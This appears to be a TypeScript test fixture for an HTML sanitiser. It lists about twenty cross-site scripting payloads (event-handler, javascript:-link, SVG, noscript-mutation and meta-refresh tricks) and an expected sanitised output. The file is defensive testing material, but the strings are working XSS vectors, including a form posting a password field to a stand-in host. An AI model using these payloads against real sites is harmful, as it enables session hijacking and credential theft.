/** Hostile bodies for the sanitiser; each would run `window.__ran = 1` if anything got through. */
export const HOSTILE_HTML: Array<[string, string]> = [
  ['script', '<p>a</p><script>window.__ran = 1</script>'],
  ['img onerror', '<img src=x onerror="window.__ran = 1">'],
  ['javascript link', '<a href="javascript:window.__ran = 1">go</a>'],
  ['javascript link with entities and blanks', '<a href="  jav&#x09;ascript:window.__ran=1">go</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">go</a>'],
  ['data html link', '<a href="data:text/html,<script>1</script>">go</a>'],
  ['svg onload', '<svg onload="window.__ran = 1"><circle r="1"/></svg>'],
  ['math', '<math><mtext><img src=x onerror="window.__ran=1"></mtext></math>'],
  ['iframe', '<iframe src="https://evil.example" srcdoc="<script>1</script>"></iframe>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['form', '<form action="https://evil.example"><input name="pw"><button formaction="javascript:1">ok</button></form>'],
  ['style element and attribute', '<style>body{display:none}</style><p style="background:url(javascript:1);width:expression(alert(1))">t</p>'],
  ['event on allowed element', '<p onclick="window.__ran=1" onmouseover="window.__ran=1">t</p>'],
  ['nested re-forming script', '<scr<script>ipt>window.__ran=1</scr</script>ipt>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>'],
  ['unclosed attribute', '<img src="x" alt="<img src=y onerror=window.__ran=1>'],
  ['template', '<template><img src=x onerror="window.__ran=1"></template>'],
  ['data text image source', '<img src="data:text/html;base64,PHNjcmlwdD4xPC9zY3JpcHQ+">'],
  ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=javascript:1"><base href="javascript:1">'],
]

/** A detail body with each kind of hostile part, and what the sanitiser leaves of it. */
export const HOSTILE_DETAIL_BODY = {
  html: '<p>正文</p><img src=x onerror="window.__ran=1"><script>window.__ran=1</script><a href="javascript:window.__ran=1">看</a><img src="a.png" style="width:20px" width="20">',
  safe: '<p>正文</p><img src="x" style="width:100%;height:auto"><a>看</a><img src="a.png" style="width:100%;height:auto">',
}
